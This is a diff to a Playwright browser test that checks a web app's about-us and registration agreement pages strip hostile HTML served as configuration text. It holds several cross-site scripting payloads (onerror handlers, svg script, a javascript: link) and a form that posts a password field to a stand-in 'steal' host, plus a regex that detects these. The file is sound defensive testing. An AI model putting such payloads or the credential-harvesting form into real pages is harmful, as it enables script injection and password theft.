@@ -203,7 +203,7 @@ test('a company from settle-in to staff, its notices, the owner\'s profile and s
   expect(errors).toEqual([])
 })
 
-test('a hostile configuration text is drawn without its scripts, frames, handlers and javascript: links', async ({ page, standin }) => {
+test('a hostile configuration text is drawn without its scripts, frames, forms, handlers and javascript: links', async ({ page, standin }) => {
   const errors = watchErrors(page)
   const dialogs: string[] = []
   page.on('dialog', (d) => {
@@ -217,23 +217,35 @@ test('a hostile configuration text is drawn without its scripts, frames, handler
     '<img src="/nothing.png" onerror="window.__pwned = 4">',
     '<a class="bad" href="javascript:alert(5)">点我</a><a class="good" href="https://example.com/help">帮助</a>',
     '<svg><script>window.__pwned = 6</script></svg>',
+    '<form action="https://elsewhere.example/steal"><input name="password"></form>',
   ].join('')
-  await page.route('**/system/api/config/get/aboutUs', (route) =>
+  await page.route(/\/system\/api\/config\/get\/(aboutUs|registerAgreement)$/, (route) =>
     route.fulfill({ status: 200, contentType: 'application/json', body: JSON.stringify({ success: true, data: hostile, errCode: 0, errMessage: '' }) }),
   )
   await signIn(page, standin.url, WORKER, standin.demoPassword)
-  await page.evaluate(() => {
-    location.hash = '#/pages/agreement/aboutUs'
-  })
-  const text = pageOf(page, 'pages/agreement/aboutUs').locator('.corb-config-text')
-  await expect(text.locator('h3')).toHaveText('关于我们')
-  await expect(text.locator('a.good')).toHaveAttribute('href', 'https://example.com/help')
-  const html = await text.innerHTML()
-  expect(html).not.toMatch(/<script|<iframe|onerror|onclick|javascript:/i)
-  await text.locator('p').click()
-  await text.locator('a.bad').click()
-  await page.waitForTimeout(300)
-  expect(await page.evaluate(() => (window as { __pwned?: number }).__pwned)).toBeUndefined()
+  // The agreement pages and the registration's agreement page clean the text alike.
+  const pages = [
+    { route: 'pages/agreement/aboutUs', hash: '#/pages/agreement/aboutUs', body: '.corb-config-text' },
+    {
+      route: 'pages/login/register/agreement',
+      hash: `#/pages/login/register/agreement?params=${encodeURIComponent(JSON.stringify({ key: 'registerAgreement' }))}`,
+      body: '.login-agreement-page',
+    },
+  ]
+  for (const { route, hash, body } of pages) {
+    await page.evaluate((h) => {
+      location.hash = h
+    }, hash)
+    const text = pageOf(page, route).locator(body)
+    await expect(text.locator('h3')).toHaveText('关于我们')
+    await expect(text.locator('a.good')).toHaveAttribute('href', 'https://example.com/help')
+    const html = await text.innerHTML()
+    expect(html, route).not.toMatch(/<script|<iframe|<form|<input|onerror|onclick|javascript:/i)
+    await text.locator('p').click()
+    await text.locator('a.bad').click()
+    await page.waitForTimeout(300)
+    expect(await page.evaluate(() => (window as { __pwned?: number }).__pwned)).toBeUndefined()
+  }
   expect(dialogs).toEqual([])
   expect(errors).toEqual([])
 })
